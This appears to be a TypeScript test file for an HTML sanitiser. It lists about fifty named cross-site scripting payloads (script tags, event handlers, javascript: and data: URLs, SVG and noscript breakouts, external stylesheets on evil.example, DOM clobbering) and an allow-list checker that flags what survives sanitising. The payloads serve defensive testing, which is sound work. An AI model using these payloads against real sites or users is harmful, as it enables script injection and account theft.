import { isSafeUrl } from './safeUrl';

// Hostile HTML for the sanitiser and the rich-text view. Each payload calls __xss() if it ever runs.

export const xssPayloads: [name: string, html: string][] = [
  ['script tag', '<p>a</p><script>__xss()</script>'],
  ['script in mixed case', '<ScRiPt>__xss()</sCrIpT>'],
  ['script with src', '<script src="https://evil.example/x.js"></script>'],
  ['img onerror', '<img src="x" onerror="__xss()">'],
  ['img onload on a real picture', '<img src="https://ok.example/a.png" onload="__xss()">'],
  ['svg onload', '<svg onload="__xss()"><circle r="4"/></svg>'],
  ['script inside svg', '<svg><script>__xss()</script></svg>'],
  ['svg animate href', '<svg><a><animate attributeName="href" values="javascript:__xss()"/><text y="20">x</text></a></svg>'],
  ['svg use xlink:href', '<svg><use xlink:href="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9X194c3MoKT48L3N2Zz4="/></svg>'],
  ['body onload', '<body onload="__xss()">text</body>'],
  ['iframe javascript src', '<iframe src="javascript:__xss()"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__xss()</script>"></iframe>'],
  ['srcdoc on an allowed tag', '<p srcdoc="<script>__xss()</script>">p</p>'],
  ['javascript link', '<a href="javascript:__xss()">tap</a>'],
  ['javascript link in mixed case', '<a href="JaVaScRiPt:__xss()">tap</a>'],
  ['javascript link with entity tab', '<a href="java&#x09;script:__xss()">tap</a>'],
  ['javascript link with leading blanks', '<a href="   javascript:__xss()">tap</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">tap</a>'],
  ['data html link', '<a href="data:text/html,<script>__xss()</script>">tap</a>'],
  ['blob link', '<a href="blob:https://evil.example/0000">tap</a>'],
  ['data svg picture', '<img src="data:image/svg+xml,<svg onload=__xss()>">'],
  ['javascript picture', '<img src="javascript:__xss()">'],
  ['srcset picture', '<img src="https://ok.example/a.png" srcset="javascript:__xss() 1x">'],
  ['object data', '<object data="javascript:__xss()"></object>'],
  ['embed src', '<embed src="javascript:__xss()">'],
  ['form with formaction', '<form action="javascript:__xss()"><button formaction="javascript:__xss()">go</button></form>'],
  ['input autofocus onfocus', '<input autofocus onfocus="__xss()">'],
  ['details ontoggle', '<details open ontoggle="__xss()"><summary>s</summary></details>'],
  ['video source onerror', '<video><source onerror="__xss()"></video>'],
  ['audio onerror', '<audio src="x" onerror="__xss()"></audio>'],
  ['marquee onstart', '<marquee onstart="__xss()">m</marquee>'],
  ['mathml link', '<math><mi xlink:href="javascript:__xss()">x</mi></math>'],
  ['style tag import', '<style>@import "https://evil.example/x.css"; body{display:none}</style><p>t</p>'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:__xss()">'],
  ['base href', '<base href="javascript:__xss()//">'],
  ['style overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">cover</div>'],
  ['style hides the text', '<p style="display:none">hidden</p><p style="visibility:hidden;opacity:0">x</p>'],
  ['style url javascript', '<p style="background-image:url(javascript:__xss())">p</p>'],
  ['style expression', '<p style="width:expression(__xss())">p</p>'],
  ['style escapes', '<p style="color:\\72 ed;background:u\\72 l(x)">p</p>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=__xss()>"></noscript>'],
  ['template content', '<template><img src=x onerror="__xss()"></template>'],
  ['textarea breakout', '<textarea></textarea><script>__xss()</script></textarea>'],
  ['comment breakout', '<!--<img src="--><img src=x onerror=__xss()//">'],
  ['DOM clobbering', '<img name="cookie" id="defaultView" src="https://ok.example/a.png"><form id="x"></form>'],
  ['class borrowing app layout', '<div class="lv-page lv-page--fixed">x</div>'],
  ['image map area', '<map name="m"><area href="javascript:__xss()" shape="default"></map>'],
];

const TAGS = new Set(
  'p br hr div span section article figure figcaption h1 h2 h3 h4 h5 h6 strong b em i u s del ins sub sup mark small big blockquote pre code kbd samp ul ol li dl dt dd table caption colgroup col thead tbody tfoot tr th td a img'.split(
    ' ',
  ),
);
const ATTRS = new Set(['href', 'src', 'alt', 'title', 'width', 'height', 'colspan', 'rowspan', 'start', 'style', 'target', 'rel', 'loading']);
const STYLE_PROPS = new Set(['color', 'background-color', 'text-align', 'font-weight', 'font-style', 'font-size', 'text-decoration', 'text-indent', 'line-height', 'letter-spacing']);

/** What a sanitised tree still holds that it must not; empty when it is clean. */
export function unsafeParts(root: ParentNode): string[] {
  const found: string[] = [];
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase();
    if (!TAGS.has(tag)) found.push(`tag ${tag}`);
    for (const attr of Array.from(el.attributes)) {
      if (!ATTRS.has(attr.name)) found.push(`${tag}[${attr.name}]`);
      if ((attr.name === 'href' || attr.name === 'src') && !isSafeUrl(attr.value)) found.push(`${tag}[${attr.name}=${attr.value}]`);
    }
    for (const declaration of (el.getAttribute('style') ?? '').split(';').filter((d) => d.trim())) {
      const prop = declaration.split(':')[0]!.trim();
      if (!STYLE_PROPS.has(prop) || /url\(|expression|\\/i.test(declaration)) found.push(`style ${declaration}`);
    }
  }
  return found;
}

